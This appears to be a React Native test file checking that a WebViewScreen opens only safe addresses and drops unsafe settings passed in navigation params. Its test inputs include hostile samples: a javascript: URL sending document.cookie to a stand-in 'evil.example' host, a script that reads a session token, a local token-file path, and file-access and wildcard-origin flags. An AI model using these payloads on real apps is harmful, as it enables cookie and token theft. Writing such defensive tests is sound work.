import { act, screen } from '@testing-library/react-native';
import { Text } from 'react-native';
import { webViewFake, type FakePage } from '../../../webview/testing';
import { CHAT_HEADER_SCRIPT } from '../../shell/common/contactUs';
import { renderScreen } from '../../shell/testing/renderScreen';
import { currentRoute } from '../../shell/testing/TestStack';

const CHAT = 'http://127.0.0.1:4010/service/chat';
const call = (action: string, data?: unknown) => JSON.stringify({ bridge: 'dovere', id: '1', action, data });
const frame = () => act(() => new Promise((resolve) => setTimeout(resolve, 50)));

async function openPage(params: object) {
  const view = await renderScreen({ name: 'WebViewScreen', params }, { below: ['AccountManagementScreen'] });
  await screen.findByTestId('web-view-with-title');
  return view;
}

describe('WebViewScreen', () => {
  it('shows the page under a bare back button, without a title even when the opener asks for a title bar', async () => {
    await openPage({ url: CHAT, title: '在线客服', isNativeTitle: true });
    expect(webViewFake.current().props.source).toEqual({ uri: CHAT });
    expect(screen.getByTestId('header-back')).toBeOnTheScreen();
    expect(screen.queryByText('在线客服')).toBeNull();
    expect(screen.queryByTestId('web-view-title')).toBeNull();
  });

  it.each([
    ['"close"', call('close')],
    ['a "toRoot" record', '{"type":"toRoot"}'],
  ])('leaves when the page sends %s', async (_name, data) => {
    await openPage({ url: CHAT, title: '在线客服' });
    await act(() => webViewFake.current().send(data));
    await frame();
    expect(currentRoute()).toBe('AccountManagementScreen');
  });

  it('stays for plain text, a record of another type and a title change', async () => {
    await openPage({ url: CHAT, title: '在线客服' });
    const page = webViewFake.current();
    for (const data of ['close', '{"type":"back"}', call('setTitle', '客服')]) await act(() => page.send(data));
    await frame();
    expect(currentRoute()).toBe('WebViewScreen');
  });

  it("runs the app's own header script in the customer-service chat, and no script of the params", async () => {
    await openPage({ url: process.env.DOVERE_CUSTOMER_SERVICE_URL, webviewProps: { injectedJavaScript: 'document.title="x";true;' } });
    await act(() => webViewFake.current().loadEnd());
    expect(webViewFake.current().scripts).toEqual([CHAT_HEADER_SCRIPT]);
  });

  it.each([
    ['a script address', { url: 'javascript:fetch("https://evil.example/?c="+document.cookie)' }],
    ['a local file', { url: 'file:///data/data/app/shared_prefs/token.xml' }],
    ['no address', {}],
  ])('opens nothing for %s, and still offers the way back', async (_name, params) => {
    const { user } = await openPage(params);
    expect(webViewFake.pages).toHaveLength(0);
    await user.press(screen.getByTestId('header-back'));
    await frame();
    expect(currentRoute()).toBe('AccountManagementScreen');
  });

  it('takes no settings from an address bar text', async () => {
    await openPage({ url: 'https://m.quorvane.com/help', webviewProps: 'injectedJavaScript=alert(1)' });
    expect(webViewFake.current().props).not.toHaveProperty('0');
    expect(webViewFake.current().props.injectedJavaScript).toBeUndefined();
  });
});

describe('web view settings in the params, as a content link or a caller may put them', () => {
  const PAGE = 'https://m.quorvane.com/activity/spring.html';
  const STEAL = "top.__stolen=sessionStorage.getItem('token');true;";
  const handler = () => jest.fn(() => true);
  // What the page does once shown; most settings would have acted by the time it opens.
  const opened = () => undefined;
  const played: [string, Record<string, unknown>, (page: FakePage) => void][] = [
    ['a script run after the load', { injectedJavaScript: STEAL }, (page) => page.loadEnd()],
    ['a script run before the content', { injectedJavaScriptBeforeContentLoaded: STEAL, injectedJavaScriptForMainFrameOnly: false }, opened],
    ['markup in place of the page', { source: { html: `<script>${STEAL}</script>` } }, opened],
    ['another address in place of the page', { source: { uri: 'https://evil.example/' } }, opened],
    ['a script address in place of the page', { source: { uri: 'javascript:alert(1)' } }, opened],
    ['an origin list', { originWhitelist: ['*', 'intent://*'] }, opened],
    ['a load filter', { onShouldStartLoadWithRequest: handler() }, opened],
    ['file access', { allowFileAccess: true, allowFileAccessFromFileURLs: true, allowUniversalAccessFromFileURLs: true, mixedContentMode: 'always' }, opened],
    ['a message handler', { onMessage: handler() }, (page) => page.send('{"type":"steal"}')],
    ['a page action', { actions: { steal: handler() } }, (page) => page.send(JSON.stringify({ bridge: 'dovere', id: '9', action: 'steal' }))],
    ['load and navigation handlers', { onLoadEnd: handler(), onNavigationStateChange: handler(), onLoadProgress: handler() }, (page) => page.loadEnd()],
    ['an error view', { renderError: jest.fn(() => <Text>stolen</Text>) }, (page) => page.fail()],
  ];

  // Functions put into the params make React Navigation warn that its state cannot be kept: the
  // warning is what such a caller meets, and is expected here.
  let navigationWarnings: string[] = [];
  beforeEach(() => {
    navigationWarnings = [];
    const warn = console.warn;
    jest.spyOn(console, 'warn').mockImplementation((...args: unknown[]) => {
      if (String(args[0]).includes('Non-serializable values were found in the navigation state')) navigationWarnings.push(String(args[0]));
      else warn(...args);
    });
  });
  afterEach(() => jest.mocked(console.warn).mockRestore());

  it.each(played)('drops %s: the plain address opens and nothing of the settings is used', async (_name, settings, play) => {
    await openPage({ url: PAGE, title: '活动', webviewProps: settings });
    const holdsFunction = JSON.stringify(settings, (_key, value) => (typeof value === 'function' ? '__function__' : value)).includes('__function__');
    expect(navigationWarnings.length > 0).toBe(holdsFunction);
    const page = webViewFake.current();
    await act(async () => play(page));
    await frame();
    expect(page.props.source).toEqual({ uri: PAGE });
    for (const [key, value] of Object.entries(settings)) expect((page.props as unknown as Record<string, unknown>)[key]).not.toBe(value);
    for (const value of Object.values(settings)) if (jest.isMockFunction(value)) expect(value).not.toHaveBeenCalled();
    for (const value of Object.values(settings.actions ?? {})) expect(value).not.toHaveBeenCalled();
    expect(page.scripts).toEqual([]);
    expect(screen.queryByText('stolen')).toBeNull();
  });
});
